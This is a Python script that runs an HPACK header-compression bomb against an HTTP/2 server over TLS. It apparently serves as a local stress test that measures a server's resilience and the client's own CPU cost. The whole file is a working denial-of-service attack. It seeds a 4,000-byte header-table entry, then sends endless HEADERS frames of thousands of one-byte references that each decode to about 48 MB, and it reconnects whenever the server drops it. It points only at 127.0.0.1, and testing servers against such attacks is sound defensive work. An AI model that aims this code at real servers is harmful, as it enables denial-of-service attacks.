#!/usr/bin/env python3
"""One client of an HPACK bomb: opens a TLS connection to 127.0.0.1:PORT,
puts one 4,000-byte entry in the server's header table and sends HEADERS
blocks of thousands of one-byte references to it (each decoding into about
48 MB) without end, reading away what comes back, and opens a new
connection whenever the server ends one, for SECONDS. Says "bombing" on
standard error once its first list is written; prints the connections it
opened, the header lists it wrote, and the processor seconds it used over
the seconds it ran. With
BURN (a share of one core) it sends nothing and only keeps that share of a
core busy: what a bomb costs the machine, without what it costs the server.
usage: h2bomb.py PORT AUTHORITY SECONDS [BURN]"""
import os
import select
import signal
import socket
import ssl
import sys
import time

began = time.monotonic()
port, authority, seconds = int(sys.argv[1]), sys.argv[2].encode(), float(sys.argv[3])


def frame(kind, flags, stream, payload=b""):
    return len(payload).to_bytes(3, "big") + bytes([kind, flags]) + stream.to_bytes(4, "big") + payload


def integer(first, prefix, v):  # an HPACK integer
    top = (1 << prefix) - 1
    if v < top:
        return bytes([first | v])
    out, v = bytearray([first | top]), v - top
    while v >= 128:
        out.append(0x80 | (v & 0x7F))
        v >>= 7
    return bytes(out + bytes([v]))


def literal(kind, name, value):  # a literal with a new name, no Huffman coding
    return bytes([kind]) + integer(0, 7, len(name)) + name + integer(0, 7, len(value)) + value


pseudo = b"".join(literal(0x00, n, v) for n, v in
                  ((b":method", b"GET"), (b":scheme", b"https"), (b":path", b"/up"), (b":authority", authority)))
entry = literal(0x40, b"x-bomb", b"b" * 4000)  # indexed: it becomes entry 62
refs = bytes([0x80 | 62]) * 12000

ctx = ssl.create_default_context()
ctx.check_hostname = False
ctx.verify_mode = ssl.CERT_NONE
ctx.set_alpn_protocols(["h2"])
end = time.monotonic() + seconds


def stop(*_):  # SIGTERM ends the run early, its figures still printed
    global end
    end = 0


signal.signal(signal.SIGTERM, stop)
opened = lists = 0
if len(sys.argv) > 4:
    burn = float(sys.argv[4])
    print("bombing", file=sys.stderr, flush=True)
    while time.monotonic() < end:  # busy while behind its share, else asleep
        if time.process_time() < burn * (time.monotonic() - began):
            t = time.monotonic()
            while time.monotonic() - t < 0.001:
                pass
        else:
            time.sleep(0.001)
while time.monotonic() < end:
    try:
        with ctx.wrap_socket(socket.create_connection(("127.0.0.1", port)), server_hostname="localhost") as s:
            opened += 1
            s.sendall(b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0))
            stream = 1
            while time.monotonic() < end:
                block = pseudo + (entry if stream == 1 else b"") + refs
                s.sendall(frame(1, 0x5, stream, block))  # END_STREAM | END_HEADERS
                lists += 1
                if lists == 1:  # under way: whoever waits for it may go on
                    print("bombing", file=sys.stderr, flush=True)
                stream += 2
                closed = False
                while select.select([s], [], [], 0)[0]:
                    if not s.recv(65536):
                        closed = True
                        break
                if closed:
                    break
    except OSError:
        pass
cpu = os.times()
print(opened, lists, "%.3f %.3f" % (cpu.user + cpu.system, time.monotonic() - began))
